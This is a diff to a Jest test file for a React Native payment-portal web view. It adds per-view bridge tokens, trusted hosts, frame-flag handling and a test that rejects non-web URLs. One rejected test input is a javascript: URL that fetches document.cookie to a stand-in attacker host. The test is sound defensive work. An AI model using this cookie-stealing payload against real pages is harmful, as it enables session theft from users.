@@ -7,7 +7,7 @@ import {
   mountCount,
   resetMockWebViews,
 } from '../../jest/mocks/react-native-webview';
-import { parseBridgeMessage } from './bridge';
+import { bridgeScriptFor, parseBridgeMessage } from './bridge';
 import { certificateChallenge } from './certificateErrors';
 import { nativeEngineProps, type EngineOs } from './engineProps';
 import { ANDROID_STOP_SETTLE_MS } from './nativeController';
@@ -17,14 +17,21 @@ import type { PortalWebViewProps } from './types';
 import { createWebViewSettings } from './webViewSettings';
 import { fakeHooks, type FakeHooks } from './testing/fakeHooks';
 
+let mockTokens = 0;
 jest.mock('./bridge', () => ({
-  BRIDGE_SCRIPT: '/* bridge */',
+  createBridgeToken: jest.fn(() => `token-${++mockTokens}`),
+  bridgeScriptFor: jest.fn((token: string) => `/* bridge ${token} */`),
   parseBridgeMessage: jest.fn(() => null),
 }));
 jest.mock('./certificateErrors', () => ({ certificateChallenge: jest.fn(() => null) }));
 jest.mock('./engineProps', () => ({ nativeEngineProps: jest.fn(() => ({ cacheEnabled: true })) }));
 
 const PORTAL = 'https://karvelo.com/';
+const TRUSTED_HOSTS = {
+  portalHost: 'karvelo.com',
+  secondaryHost: 'karvelo.in',
+  gatewayDomain: 'razorpay.com',
+};
 
 function mount(os: EngineOs, overrides: Partial<FakeHooks> = {}) {
   const h = { ...fakeHooks(), ...overrides };
@@ -37,6 +44,7 @@ function mount(os: EngineOs, overrides: Partial<FakeHooks> = {}) {
     settings,
     initialUrl: PORTAL,
     refreshController,
+    trustedHosts: TRUSTED_HOSTS,
   });
   const view = render(<NativePortalWebView os={os} {...props()} />);
   const engine = () => currentWebView()!;
@@ -49,6 +57,7 @@ const controllerOf = (h: FakeHooks) => h.onCreated.mock.calls[0][0];
 beforeEach(() => {
   resetMockWebViews();
   jest.mocked(parseBridgeMessage).mockReset().mockReturnValue(null);
+  jest.mocked(bridgeScriptFor).mockClear();
   jest.mocked(certificateChallenge).mockReset().mockReturnValue(null);
 });
 
@@ -58,9 +67,11 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
       const { h, engine, view, props, settings } = mount(os);
       expect(engine().props.source).toEqual({ uri: PORTAL });
       expect(engine().props.originWhitelist).toEqual(['*']);
-      expect(engine().props.injectedJavaScriptBeforeContentLoaded).toBe('/* bridge */');
       expect(engine().props.cacheEnabled).toBe(true);
-      expect(nativeEngineProps).toHaveBeenCalledWith(settings, os);
+      // The bridge is made once, for this web view's own token and the trusted hosts.
+      const token = `token-${mockTokens}`;
+      expect(bridgeScriptFor).toHaveBeenCalledWith(token, TRUSTED_HOSTS);
+      expect(nativeEngineProps).toHaveBeenCalledWith(settings, os, `/* bridge ${token} */`);
       view.rerender(<NativePortalWebView os={os} {...props({ onLoadStart: jest.fn() })} />);
       expect(mountCount).toBe(1);
       expect(h.onCreated).toHaveBeenCalledTimes(1);
@@ -97,6 +108,19 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
         },
       });
       expect(assigned).toEqual([tricky]);
+    });
+
+    it.each([
+      'javascript:fetch("//evil.example/?"+document.cookie)//karvelo.com/payment',
+      'JavaScript:alert(1)',
+      'data:text/html,<h1>bank</h1>',
+      'blob:https://karvelo.com/0b7e',
+      'file:///sdcard/checkout.html',
+      'about:blank#payment',
+    ])('loads only web URLs: refuses %j and touches no page', async (url) => {
+      const { h, engine } = mount(os);
+      await expect(controllerOf(h).loadUrl({ url })).rejects.toThrow(/Only web pages/);
+      expect(engine().injectJavaScript).not.toHaveBeenCalled();
     });
 
     it('once destroyed, its controller answers no and ignores the rest, and late events drop', async () => {
@@ -199,7 +223,7 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
       const { h, fire } = mount(os);
       jest.mocked(parseBridgeMessage).mockReturnValueOnce(message as never);
       fire('onMessage', { nativeEvent: { data: '{"any":"thing"}' } });
-      expect(parseBridgeMessage).toHaveBeenCalledWith('{"any":"thing"}');
+      expect(parseBridgeMessage).toHaveBeenCalledWith('{"any":"thing"}', `token-${mockTokens}`);
       expect(h[hook]).toHaveBeenCalledWith(...args);
     });
 
@@ -225,7 +249,20 @@ describe.each<EngineOs>(['android', 'ios'])('on %s', (os) => {
         isTopFrame: true,
       });
       expect(result).toBe(expected);
-      expect(h.onNavigationDecision).toHaveBeenCalledWith({ url: PORTAL + 'next' });
+      expect(h.onNavigationDecision).toHaveBeenCalledWith({
+        url: PORTAL + 'next',
+        isTopFrame: true,
+      });
+    });
+
+    it.each([
+      [{ isTopFrame: false }, { isTopFrame: false }],
+      [{}, {}],
+      [{ isTopFrame: 'no' }, {}],
+    ])('passes the engine’s frame flag %j on as %j', (flag, passed) => {
+      const { h, engine } = mount(os);
+      engine().props.onShouldStartLoadWithRequest({ url: PORTAL, ...flag });
+      expect(h.onNavigationDecision).toHaveBeenCalledWith({ url: PORTAL, ...passed });
     });
 
     it('a new-window request goes to the new-window hook with this controller', () => {
@@ -324,10 +361,9 @@ describe('android specifics', () => {
 });
 
 describe('ios specifics', () => {
-  it('uses the engine pull-to-refresh and injects the bridge into frames too', () => {
+  it('uses the engine pull-to-refresh', () => {
     const { engine, view } = mount('ios');
     expect(engine().props.pullToRefreshEnabled).toBe(true);
-    expect(engine().props.injectedJavaScriptBeforeContentLoadedForMainFrameOnly).toBe(false);
     expect(view.UNSAFE_queryByType(RefreshControl)).toBeNull();
   });
 
